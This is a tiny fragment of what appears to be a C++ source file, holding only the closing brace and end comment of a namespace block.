}  // namespace
